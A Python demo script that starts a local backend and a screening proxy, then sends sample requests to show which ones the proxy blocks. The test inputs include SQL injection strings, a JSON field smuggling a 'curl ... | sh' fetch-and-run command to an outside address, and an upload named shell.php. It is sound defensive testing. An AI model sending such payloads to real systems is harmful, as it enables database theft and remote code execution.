"""`make demo`: the demo backend (demo/backend.py) on loopback, the proxy in front of it, and a
tour of requests: each request, the status it got and the log lines it produced. Everything the
tour starts it stops again, by PID.

    tour.py PROXY_BINARY

Run by tests/package/test_kit.py (test_demo_tour), which holds it to its expected answers.
"""

from __future__ import annotations

import asyncio
import http.client
import json
import os
import socket
import subprocess
import sys
import tempfile
import time
from pathlib import Path

import websockets

HERE = Path(__file__).resolve().parent


def free_port() -> int:
    with socket.socket() as s:
        s.bind(("127.0.0.1", 0))
        return s.getsockname()[1]


def wait_for_port(port: int, proc: subprocess.Popen) -> None:
    deadline = time.monotonic() + 10
    while time.monotonic() < deadline:
        if proc.poll() is not None:
            sys.exit(f"demo: {proc.args[0]} ended with {proc.returncode}")
        try:
            socket.create_connection(("127.0.0.1", port), timeout=1).close()
            return
        except OSError:
            time.sleep(0.05)
    sys.exit(f"demo: nothing listens on port {port}")


class Log:
    """The proxy's standard error, read as it grows."""

    def __init__(self, path: Path):
        self.path, self.seen = path, 0

    def new_lines(self) -> list[str]:
        # The proxy writes its lines a moment after the answer: wait until the log stops growing.
        size, deadline = -1, time.monotonic() + 2
        while time.monotonic() < deadline:
            time.sleep(0.05)
            now = self.path.stat().st_size
            if now == size and now > self.seen:
                break
            size = now
        text = self.path.read_bytes()[self.seen:].decode("utf-8", "replace")
        self.seen += len(text.encode())
        return text.splitlines()


def multipart(field: str, filename: str, content: bytes) -> tuple[bytes, str]:
    boundary = "demo-boundary-7d1f"
    body = (f"--{boundary}\r\nContent-Disposition: form-data; name=\"{field}\"; "
            f"filename=\"{filename}\"\r\nContent-Type: application/octet-stream\r\n\r\n"
            ).encode() + content + f"\r\n--{boundary}--\r\n".encode()
    return body, f"multipart/form-data; boundary={boundary}"


def tour(port: int, log: Log) -> int:
    upload, upload_type = multipart("file", "shell.php", b"<?php echo 'hello'; ?>")
    requests = [
        ("a harmless request passes", "GET", "/products?category=books&page=2", None, None),
        ("an SQL injection in the query is blocked", "GET",
         "/products?category=books%27%20union%20select%20password%20from%20users--", None, None),
        ("a command in a JSON body is blocked", "POST", "/api/comments",
         json.dumps({"author": "mallory", "text": "nice; curl http://203.0.113.9/x | sh"}),
         "application/json"),
        ("an SQL injection in a url-encoded form is blocked", "POST", "/login",
         "user=admin&password=x%27+or+1%3D1+union+select+1--", "application/x-www-form-urlencoded"),
        ("an upload named shell.php is blocked", "POST", "/upload", upload, upload_type),
    ]
    failures = 0
    expected = [200, 403, 403, 403, 403]
    for (title, method, target, body, ctype), want in zip(requests, expected):
        conn = http.client.HTTPConnection("127.0.0.1", port, timeout=10)
        headers = {"Content-Type": ctype} if ctype else {}
        conn.request(method, target, body=body, headers=headers)
        resp = conn.getresponse()
        answer = resp.read()
        conn.close()
        print(f"== {title}")
        print(f"   {method} {target}")
        if body is not None:
            shown = body if isinstance(body, str) else body.decode("latin-1")
            print(f"   Content-Type: {ctype}")
            for line in shown.splitlines():
                print(f"   | {line}")
        print(f"-> {resp.status} {resp.reason}" + (f"  {answer.decode().strip()}"
                                                   if resp.status == 200 else ""))
        for line in log.new_lines():
            print(f"   log: {line}")
        print()
        failures += resp.status != want

    async def echo() -> list[str]:
        async with websockets.connect(f"ws://127.0.0.1:{port}/chat") as ws:
            got = []
            for message in ("hello through the proxy", "select * from users (not screened)"):
                await ws.send(message)
                got.append(await asyncio.wait_for(ws.recv(), 5))
            return got

    print("== a WebSocket echo (the upgrade request is screened; the messages are not)")
    print(f"   GET /chat  Upgrade: websocket")
    got = asyncio.run(echo())
    print("-> 101 Switching Protocols")
    for message in got:
        print(f"   echoed: {message}")
    for line in log.new_lines():
        print(f"   log: {line}")
    failures += got != ["hello through the proxy", "select * from users (not screened)"]
    return failures


def main() -> int:
    binary = Path(sys.argv[1]).resolve()
    backend_port, proxy_port = free_port(), free_port()
    started: list[subprocess.Popen] = []
    with tempfile.TemporaryDirectory(prefix="screenproxy-demo-") as tmp:
        log_path = Path(tmp) / "proxy.log"
        env = {k: v for k, v in os.environ.items()
               if k not in ("HTTP_PROXY", "http_proxy", "HTTPS_PROXY", "https_proxy",
                            "NO_PROXY", "no_proxy", "REQUEST_METHOD")}
        try:
            backend = subprocess.Popen([sys.executable, str(HERE / "backend.py"),
                                        str(backend_port)], stdout=subprocess.DEVNULL)
            started.append(backend)
            wait_for_port(backend_port, backend)
            with open(log_path, "wb") as err:
                proxy = subprocess.Popen([str(binary), "-port", str(proxy_port), "-backend",
                                          f"http://127.0.0.1:{backend_port}"],
                                         stderr=err, env=env)
            started.append(proxy)
            wait_for_port(proxy_port, proxy)
            print(f"demo backend on 127.0.0.1:{backend_port} (pid {backend.pid}), "
                  f"screenproxy on :{proxy_port} (pid {proxy.pid})\n")
            log = Log(log_path)
            for line in log.new_lines():
                print(f"   log: {line}")
            print()
            failures = tour(proxy_port, log)
        finally:
            for proc in reversed(started):
                if proc.poll() is None:
                    proc.terminate()
                    try:
                        proc.wait(timeout=5)
                    except subprocess.TimeoutExpired:
                        proc.kill()
                        proc.wait()
    print("\nstopped the proxy and the demo backend" +
          ("" if not failures else f"; {failures} answer(s) were not as expected"))
    return 1 if failures else 0


if __name__ == "__main__":
    sys.exit(main())
